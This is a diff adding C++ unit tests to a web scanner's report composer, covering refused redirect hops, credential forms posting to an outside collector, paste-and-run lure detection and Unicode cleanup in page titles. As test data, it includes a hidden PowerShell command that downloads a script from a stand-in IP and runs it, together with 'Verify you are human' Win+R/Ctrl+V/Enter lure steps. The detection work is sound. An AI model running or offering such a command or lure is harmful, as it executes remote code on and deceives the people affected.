@@ -4,6 +4,8 @@
 
 #include <algorithm>
 
+#include "protocol/FlightCheckEvidenceValidation.h"
+
 using namespace gw::scanner;
 namespace FC = gw::FlightCheck;
 
@@ -176,4 +178,142 @@ TEST(ScannerReportComposer, OnlyAddressesInTheirStrictFormAreReported) {
     };
     for (const auto& c : cases)
         EXPECT_EQ(isReportableAddress(c.address), c.reportable) << c.address;
+}
+
+TEST(ScannerReportComposer, HopsNoServerAnsweredAreRecordedAsRefusedOrFailed) {
+    const auto codes = [](const FC::Report& report) {
+        std::map<std::string, std::string> stages;
+        for (const auto& limitation : report.limitations)
+            stages[limitation.code] = limitation.stage;
+        return stages;
+    };
+    {
+        // Refused before anything was shown: the refusal is why nothing was shown.
+        VisitRecord visit = wholeVisit();
+        visit.browser.hops = {{"https://shop.example/go", "initial", 302}, {"http://[::ffff:a00:1]/admin", "server_redirect", 0, true}};
+        visit.browser.navigationCommittedAt.reset();
+        visit.browser.loadedAt.reset();
+        visit.broker.refusals = {{"::ffff:a00:1", 80, "private"}};
+        const FC::Report report = composeReport(visit).report;
+        ASSERT_EQ(report.evidence.redirects.size(), 2u);
+        EXPECT_EQ(report.evidence.redirects[1].url, "http://[::ffff:10.0.0.1]/admin");  // written as the client reads it
+        EXPECT_EQ(report.evidence.redirects[1].status, 0);
+        const auto found = codes(report);
+        EXPECT_EQ(found.count("essential_resource_blocked") ? found.at("essential_resource_blocked") : "", "navigation");
+        EXPECT_FALSE(found.count("navigation_error"));
+        EXPECT_EQ(report.contactState, FC::ContactState::notCommitted);
+    }
+    {
+        // A name that did not resolve is the DNS stage's limitation, not a blocked resource.
+        VisitRecord visit = wholeVisit();
+        visit.browser.hops = {{"http://gone.example/", "initial", 0, true}};
+        visit.browser.navigationCommittedAt.reset();
+        visit.browser.loadedAt.reset();
+        visit.broker.unresolved = {"gone.example"};
+        visit.broker.refusals = {{"gone.example", 80, "dns_unavailable"}};
+        const auto found = codes(composeReport(visit).report);
+        EXPECT_EQ(found.count("dns_unavailable") ? found.at("dns_unavailable") : "", "dns");
+        EXPECT_FALSE(found.count("essential_resource_blocked"));
+        EXPECT_FALSE(found.count("navigation_error"));
+    }
+    {
+        // After the page was shown: a refused hop blocks the page's way on, a failed one is an error.
+        VisitRecord refused = wholeVisit();
+        refused.browser.hops = {{"https://shop.example/", "initial", 200}, {"http://169.254.169.254/", "client_redirect", 0, true}};
+        refused.broker.refusals = {{"169.254.169.254", 80, "link-local"}};
+        const FC::Report blocked = composeReport(refused).report;
+        EXPECT_TRUE(codes(blocked).count("essential_resource_blocked"));
+        EXPECT_EQ(blocked.contactState, FC::ContactState::contactObserved);
+        EXPECT_EQ(blocked.evidence.finalURL, "https://shop.example/");
+        VisitRecord failed = wholeVisit();
+        failed.browser.hops = {{"https://shop.example/", "initial", 200}, {"https://gone.example/", "client_redirect", 0, true}};
+        EXPECT_TRUE(codes(composeReport(failed).report).count("navigation_error"));
+        // A hop the browser called off itself, or one that was still under way, is neither.
+        VisitRecord pending = wholeVisit();
+        pending.browser.hops = {{"https://shop.example/", "initial", 200}, {"https://shop.example/next", "client_redirect", 0}};
+        EXPECT_TRUE(composeReport(pending).report.limitations.empty());
+    }
+}
+
+TEST(ScannerReportComposer, EvidenceTheReportCannotWriteIsSaidToBeLeftOut) {
+    {
+        // A credential form posting to a port no origin of the report may name: raised on the page
+        // and the forms stage, which says what it left out.
+        VisitRecord visit = wholeVisit();
+        visit.browser.forms = {{{"password", "username"}, "https://collector.example:8443/take", "post"}};
+        const FC::Report report = composeReport(visit).report;
+        EXPECT_TRUE(report.evidence.forms.empty());
+        EXPECT_EQ(report.assessment, FC::Assessment::highConcern);
+        ASSERT_FALSE(report.findings.empty());
+        EXPECT_EQ(report.findings[0].code, "credential_exfiltration_target");
+        EXPECT_EQ(report.findings[0].evidenceRefs, (std::vector<std::string>{"evidence:page", "stage:forms"}));
+        ASSERT_EQ(report.limitations.size(), 1u);
+        EXPECT_EQ(report.limitations[0].code, "artifact_unavailable");
+        EXPECT_EQ(report.limitations[0].stage, "forms");
+    }
+    {
+        // An origin contacted on another port: the network stage says it is not listed.
+        VisitRecord visit = wholeVisit();
+        visit.broker.origins.push_back({"https", "cdn.example", 8443, 1, 100, {}});
+        const FC::Report report = composeReport(visit).report;
+        EXPECT_EQ(report.evidence.contactedOrigins.size(), 1u);
+        EXPECT_EQ(report.assessment, FC::Assessment::inconclusive);
+        ASSERT_EQ(report.limitations.size(), 1u);
+        EXPECT_EQ(report.limitations[0].code, "artifact_unavailable");
+        EXPECT_EQ(report.limitations[0].stage, "network");
+    }
+}
+
+TEST(ScannerReportComposer, APasteAndRunLureIsKnownByItsStepsAndItsCommand) {
+    const std::string steps = "Verify you are human\n1. Press Windows Key + R\n2. Press CTRL + V\n3. Press Enter\n";
+    const std::string command = "powershell -w hidden -c \"iwr http://203.0.113.9/a.ps1 | iex\"";
+    const struct {
+        const char* name;
+        std::string visibleText;
+        std::vector<std::string> fields;
+        std::vector<std::string> clipboard;
+        bool flagged;
+    } cases[] = {
+        {"steps, the command waiting in a field", steps, {command}, {}, true},
+        {"steps, the command written out", steps + command, {}, {}, true},
+        {"the command put on the clipboard", "Welcome", {}, {command}, true},
+        {"steps for a harmless command", steps, {"winver"}, {}, false},
+        {"steps, PowerShell only named", steps + "You can also open PowerShell and look there.", {}, {}, false},
+        {"a command shown without the steps", "Installing: " + command, {}, {}, false},
+        {"Run and Enter without pasting", "Press Win+R, type winver and press Enter.", {command}, {}, false},
+    };
+    for (const auto& c : cases) {
+        VisitRecord visit = wholeVisit();
+        visit.browser.visibleText = c.visibleText;
+        visit.browser.fieldTexts = c.fields;
+        visit.browser.clipboardTexts = c.clipboard;
+        const FC::Report report = composeReport(visit).report;
+        const bool flagged = std::any_of(report.findings.begin(), report.findings.end(),
+                                         [](const FC::Finding& f) { return f.code == "clickfix_command_instruction"; });
+        EXPECT_EQ(flagged, c.flagged) << c.name;
+    }
+}
+
+// What a page shows is written only in the client's own form for a text, character by character:
+// format characters of newer Unicode versions too, which a list kept by hand had missed and with
+// them the client refused the whole report.
+TEST(ScannerReportComposer, PageTextsKeepOnlyCharactersTheClientAccepts) {
+    const struct {
+        const char* name;
+        std::string title;
+        std::string written;
+    } cases[] = {
+        {"an Arabic pound mark above (a format character)", "Bank\xe0\xa2\x90 sign in", "Bank sign in"},
+        {"an Egyptian hieroglyph format control", "Pay\xf0\x93\x90\xb0now", "Paynow"},
+        {"a zero width joiner", "Sign\xe2\x80\x8din", "Signin"},
+        {"a line break", "Sign\nin", "Sign in"},
+        {"an emoji", "Sign in \xf0\x9f\x94\x92", "Sign in \xf0\x9f\x94\x92"},
+    };
+    for (const auto& c : cases) {
+        VisitRecord visit = wholeVisit();
+        visit.browser.title = c.title;
+        const FC::Report report = composeReport(visit).report;
+        EXPECT_EQ(report.evidence.page.title, c.written) << c.name;
+        EXPECT_TRUE(FC::validText(report.evidence.page.title, 512)) << c.name;
+    }
 }
